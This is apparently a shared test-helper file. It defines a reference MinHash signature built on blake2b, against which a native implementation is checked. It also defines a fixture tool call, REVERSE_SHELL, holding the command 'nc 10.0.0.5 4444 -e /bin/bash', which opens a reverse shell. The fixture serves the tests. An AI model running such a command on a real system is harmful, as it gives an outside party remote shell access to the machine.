"""Names the tool-call learner tests share: a reverse-shell call, and the plain MinHash
the native one must equal, built on the host's hashlib."""

import hashlib


TOP_BIT = 1 << 63
REVERSE_SHELL = ("run_shell", {"cmd": "nc 10.0.0.5 4444 -e /bin/bash", "timeout": 30})


def reference_slot(text, slot, errors="strict"):
    salt = slot.to_bytes(2, "little") + bytes(14)
    digest = hashlib.blake2b(text.encode("utf-8", errors), digest_size=8, salt=salt).digest()
    return int.from_bytes(digest, "little")


def reference_signature(texts, num_perm=64, errors="strict"):
    texts = list(texts)
    if not texts:
        return (0,) * num_perm
    slots = [TOP_BIT] * num_perm
    for text in texts:
        for slot in range(num_perm):
            slots[slot] = min(slots[slot], reference_slot(text, slot, errors))
    return tuple(slots)


def surrogatepass_signature(texts, num_perm=64):
    """The reference hasher with lone surrogates written as their three bytes."""
    return reference_signature(texts, num_perm, errors="surrogatepass")
